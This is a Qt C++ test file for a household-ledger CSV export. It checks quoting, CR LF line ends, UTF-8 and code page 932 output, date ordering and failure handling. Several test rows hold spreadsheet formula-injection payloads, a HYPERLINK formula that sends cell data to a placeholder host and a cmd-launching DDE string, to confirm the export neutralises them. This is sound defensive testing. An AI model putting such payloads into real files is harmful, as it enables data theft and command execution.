/*
 * Exercises the CSV export end to end. Rows go into a test ledger database, a query built from a
 * record selection is streamed through a LedgerStore, and CsvExport::write turns each visited row
 * into a line of the target file. init makes a ledger, a store and a target path before each test,
 * and cleanup releases them. Expected files are built from the same header the export writes,
 * followed by the rows with CR LF line ends; the UTF-8 header carries a byte order mark and the
 * code page 932 one does not. Failure cases call write directly, with a callback that fails or a
 * path that cannot be created.
 */
#include "csv/csvexport.h"
#include "ledger/ledgerstore.h"
#include "support/testledger.h"
#include "text/cp932.h"

#include <QDir>
#include <QFile>
#include <QTest>

using namespace Qt::StringLiterals;

namespace {

// The UTF-8 byte order mark; only the UTF-8 header begins with it.
const QByteArray Bom = QByteArrayLiteral("\xEF\xBB\xBF");

QByteArray headerLine(CsvEncoding encoding)
{
    const QString header = u"日付,カテゴリ,詳細,金額,備考\r\n"_s;
    // The header is the same text in both encodings; only UTF-8 gets the mark.
    return encoding == CsvEncoding::Utf8 ? Bom + header.toUtf8() : Cp932::encode(header);
}

QByteArray readAll(const QString& path)
{
    QFile file(path);
    // A file that cannot be opened yields a marker string rather than empty bytes, so a comparison
    // with an expected header-only file still fails.
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("(no file)");
}

} // namespace

// The export's bytes: the header, the rows oldest first, the quoting, the line ends and the two
// encodings, from a small ledger through the store's stream into a file.
class TestCsvExport : public QObject
{
    Q_OBJECT

    std::unique_ptr<TestLedger> m_ledger;
    // Opened on the test ledger's database file; exportRows streams rows through it.
    std::unique_ptr<LedgerStore> m_store;
    // The single output path in the ledger's folder; each export overwrites it.
    QString m_target;

    // Builds the query for the selection, then gives write a callback that streams the store's
    // rows for that query to the visitor write hands it. A selection that yields no query is
    // reported as a failure here.
    Result<CsvExport::Written> exportRows(const RecordSelection& selection, CsvEncoding encoding)
    {
        const auto query = CsvExport::queryOf(selection);
        if (!query)
            return Failure{u"no query"_s};
        return CsvExport::write(m_target, encoding, [&](const auto& visit) {
            return m_store->streamRows(query->sql, query->bindings, visit);
        });
    }

private slots:
    void init()
    {
        m_ledger = std::make_unique<TestLedger>();
        QVERIFY(m_ledger->isValid());
        m_store = std::make_unique<LedgerStore>(m_ledger->databasePath());
        QVERIFY(m_store->isOpen());
        m_target = m_ledger->folder() + u"/out.csv"_s;
    }
    void cleanup()
    {
        // The store is released first, the reverse of the order init created them in, since it was
        // opened on the ledger's database.
        m_store.reset();
        m_ledger.reset();
    }

    // One stored row and the line it becomes, in UTF-8 and in code page 932.
    void rowBytes_data()
    {
        // Each row's values are SQL text pasted into an INSERT, so quotes are doubled SQL-style,
        // and char(13, 10) builds a CR LF inside the stored text.
        QTest::addColumn<QString>("values");
        QTest::addColumn<QString>("line");
        QTest::addColumn<qint64>("unmappable");
        QTest::newRow("plain expense") << u"'2008-03-05', '食費', 'スーパー', -1500, ''"_s
                                       << u"2008/03/05,食費,スーパー,-1500,"_s << qint64(0);
        QTest::newRow("income, no sign") << u"'2008-03-25', '給与', '給料', 200000, NULL"_s
                                         << u"2008/03/25,給与,給料,200000,"_s << qint64(0);
        // A field holding a comma, quote or line break is wrapped in quotes with its own quotes
        // doubled; the CR LF inside the notes is kept as it is.
        QTest::newRow("comma, quote and CR LF in the notes")
            << u"'2008-03-05', '書籍', 'a,b', -2800, '<a href=\"x\">本</a>' || char(13, 10) || '2行目'"_s
            << u"2008/03/05,書籍,\"a,b\",-2800,\"<a href=\"\"x\"\">本</a>\r\n2行目\""_s << qint64(0);
        QTest::newRow("lone LF and a quote alone") << u"'2008-03-05', '\"', 'x', -1, 'a' || char(10) || 'b'"_s
                                                   << u"2008/03/05,\"\"\"\",x,-1,\"a\nb\""_s << qint64(0);
        // Leading and trailing blanks alone cause no quoting and are not trimmed.
        QTest::newRow("blanks kept, not quoted")
            << u"'2008-03-05', ' 食費 ', ' ', 0, '  '"_s << u"2008/03/05, 食費 , ,0,  "_s << qint64(0);
        QTest::newRow("nulls everywhere") << u"NULL, NULL, NULL, NULL, NULL"_s << u",,,,"_s << qint64(0);
        // A REAL amount with no fraction is written without ".0", while 12.5 keeps its decimals
        // and a text amount is written as stored, quoted because of its comma.
        QTest::newRow("whole REAL amount")
            << u"'2008-03-05', 'a', 'b', -1200.0, ''"_s << u"2008/03/05,a,b,-1200,"_s << qint64(0);
        QTest::newRow("amount with decimals as stored")
            << u"'2008-03-05', 'a', 'b', 12.5, ''"_s << u"2008/03/05,a,b,12.5,"_s << qint64(0);
        QTest::newRow("text amount, as stored")
            << u"'2008-03-05', 'a', 'b', '1,200', ''"_s << u"2008/03/05,a,b,\"1,200\","_s << qint64(0);
        QTest::newRow("date not in the stored form")
            << u"'2008/3/5', 'a', 'b', 1, ''"_s << u"2008/3/5,a,b,1,"_s << qint64(0);
        // Three characters have no code page 932 form: they count 3 in that export and 0 in the
        // UTF-8 one. The expected bytes come from Cp932::encode, which writes each of them as a
        // question mark.
        QTest::newRow("characters Shift_JIS lacks")
            << u"'2008-03-05', '€', '😀x', -1, 'ß'"_s << u"2008/03/05,€,😀x,-1,ß"_s << qint64(3);
        // Texts a spreadsheet would run as formulas are written after an apostrophe; numbers and
        // whole amounts are not.
        QTest::newRow("formulas made text")
            << u"'2008-03-05', '=HYPERLINK(\"http://x.example/?\"&A1,\"見る\")', '@SUM(1+1)', -1, '+1+2'"_s
            << u"2008/03/05,\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"見る\"\")\",'@SUM(1+1),-1,'+1+2"_s
            << qint64(0);
        // A minus followed by more than a plain number gets the apostrophe, while text such as
        // "-1200" and "-12.5" is written bare.
        QTest::newRow("a minus and a digit that begin a formula")
            << u"'2008-03-05', '-2+3+cmd|'' /C calc''!A0', '-1200', -1200, '-12.5'"_s
            << u"2008/03/05,'-2+3+cmd|' /C calc'!A0,-1200,-1200,-12.5"_s << qint64(0);
        // A tab or CR at the start of a field also gets the apostrophe; the fields with a CR are
        // quoted as well because of the line break.
        QTest::newRow("tab and carriage return first")
            << u"'2008-03-05', char(9) || 'a', char(13) || '=1', -1, char(13, 10) || 'b'"_s
            << u"2008/03/05,'\ta,\"'\r=1\",-1,\"'\r\nb\""_s << qint64(0);
        // An apostrophe already at the start still gets another, so stored '=1 is written as ''=1
        // and ''-1 as '''-1.
        QTest::newRow("apostrophes already there")
            << u"'2008-03-05', '''=1', '''''-1', -1, '''a'"_s << u"2008/03/05,''=1,'''-1,-1,'a"_s
            << qint64(0);
        // The same marking applies to the amount column when it holds text.
        QTest::newRow("text amount like a formula")
            << u"'2008-03-05', 'a', 'b', '-1+1', '='"_s << u"2008/03/05,a,b,'-1+1,'="_s << qint64(0);
        QTest::newRow("tilde and circled digit")
            << u"'2008-03-05', '～', '①', -1, ''"_s << u"2008/03/05,～,①,-1,"_s << qint64(0);
    }
    void rowBytes()
    {
        QFETCH(QString, values);
        QFETCH(QString, line);
        QFETCH(qint64, unmappable);
        // The row goes into the five-column ledger table, so each case yields exactly one exported
        // line after the header.
        QVERIFY(m_ledger->exec(u"INSERT INTO 家計簿 (日付, カテゴリ, 詳細, 金額, 備考) VALUES ("_s + values +
                               u")"_s));

        const Result<CsvExport::Written> utf8 = exportRows(RecordSelection::everyRow(), CsvEncoding::Utf8);
        QVERIFY2(utf8.ok(), qPrintable(utf8.message()));
        QCOMPARE(utf8->rows, 1);
        // UTF-8 can write every character, so its unmappable count is 0 in every row.
        QCOMPARE(utf8->unmappable, 0);
        QCOMPARE(readAll(m_target), headerLine(CsvEncoding::Utf8) + line.toUtf8() + "\r\n");

        const Result<CsvExport::Written> sjis = exportRows(RecordSelection::everyRow(), CsvEncoding::Cp932);
        QVERIFY2(sjis.ok(), qPrintable(sjis.message()));
        QCOMPARE(sjis->unmappable, unmappable);
        QCOMPARE(readAll(m_target), headerLine(CsvEncoding::Cp932) + Cp932::encode(line) + "\r\n");
    }

    // A period's rows, or every row, oldest first; rows of one day in the order they were added.
    void selectionAndOrder_data()
    {
        QTest::addColumn<bool>("everyRow");
        QTest::addColumn<QStringList>("details");
        QTest::newRow("period") << false << QStringList{u"三月一"_s, u"三月二"_s, u"三月末"_s};
        QTest::newRow("every row") << true
                                   << QStringList{u"二月"_s, u"三月一"_s, u"三月二"_s, u"三月末"_s,
                                                  u"四月"_s};
    }
    void selectionAndOrder()
    {
        QFETCH(bool, everyRow);
        QFETCH(QStringList, details);
        // Rows go in out of date order, with two on the same day added as 三月一 then 三月二. The export
        // must sort by date and keep the order of adding within a day.
        m_ledger->addRows({{u"2008-04-01"_s, u"c"_s, u"四月"_s, 1, QString()},
                           {u"2008-03-31"_s, u"c"_s, u"三月末"_s, 1, QString()},
                           {u"2008-03-01"_s, u"c"_s, u"三月一"_s, 1, QString()},
                           {u"2008-02-29"_s, u"c"_s, u"二月"_s, 1, QString()},
                           {u"2008-03-01"_s, u"c"_s, u"三月二"_s, 1, QString()}});
        // The period's bounds are given one unpadded and one padded, so both forms must be
        // accepted; the rows of the day before and the day after fall outside.
        const RecordSelection selection =
            everyRow ? RecordSelection::everyRow() : RecordSelection::period(u"2008/3/1"_s, u"2008/03/31"_s);
        const Result<CsvExport::Written> written = exportRows(selection, CsvEncoding::Utf8);
        QVERIFY2(written.ok(), qPrintable(written.message()));
        QCOMPARE(written->rows, details.size());
        const QList<QByteArray> lines = readAll(m_target).split('\n');
        QStringList read;
        for (qsizetype i = 1; i < lines.size(); ++i) {
            if (!lines[i].isEmpty())
                read.append(QString::fromUtf8(lines[i]).section(u',', 2, 2));
        }
        QCOMPARE(read, details);
    }

    // A period text that is no date makes no query; an empty ledger gives the header alone.
    void periodNotADateAndEmptyLedger()
    {
        // An impossible day of the month makes queryOf return nothing instead of a query.
        QVERIFY(!CsvExport::queryOf(RecordSelection::period(u"2008/02/30"_s, u"2008/03/31"_s)));
        const Result<CsvExport::Written> written =
            exportRows(RecordSelection::everyRow(), CsvEncoding::Cp932);
        QVERIFY(written.ok());
        QCOMPARE(written->rows, 0);
        // With no rows, the code page 932 file is the header alone, without a byte order mark.
        QCOMPARE(readAll(m_target), headerLine(CsvEncoding::Cp932));
    }

    // A file that cannot be written, and a ledger that cannot be read, write nothing and leave the
    // earlier file as it was; the message names the file.
    void failureLeavesTheEarlierFile()
    {
        QFile earlier(m_target);
        QVERIFY(earlier.open(QIODevice::WriteOnly));
        earlier.write("earlier");
        earlier.close();
        // A ledger row is added so that the failing exports have something they could have
        // written.
        m_ledger->addRow(u"2008-03-05"_s, u"a"_s, u"b"_s, 1);

        // The callback fails instead of streaming; write must report it with the target path and
        // the callback's text, and leave the earlier bytes in place.
        const Result<CsvExport::Written> unreadable = CsvExport::write(
            m_target, CsvEncoding::Utf8, [](const auto&) { return Result<void>(Failure{u"locked"_s}); });
        QVERIFY(!unreadable.ok());
        QVERIFY(unreadable.message().contains(m_target));
        QVERIFY(unreadable.message().contains(u"locked"_s));
        QCOMPARE(readAll(m_target), QByteArray("earlier"));

        const QString noFolder = m_ledger->folder() + u"/missing/out.csv"_s;
        const Result<CsvExport::Written> unwritable =
            CsvExport::write(noFolder, CsvEncoding::Utf8, [](const auto&) { return Result<void>(); });
        QVERIFY(!unwritable.ok());
        QVERIFY(unwritable.message().contains(noFolder));
        QVERIFY(!QFile::exists(noFolder));
        // Beside the earlier file, no other file whose name starts with out.csv is left over.
        QCOMPARE(QDir(m_ledger->folder()).entryList({u"out.csv*"_s}, QDir::Files), QStringList{u"out.csv"_s});
    }
};

QTEST_GUILESS_MAIN(TestCsvExport)
#include "tst_csvexport.moc"
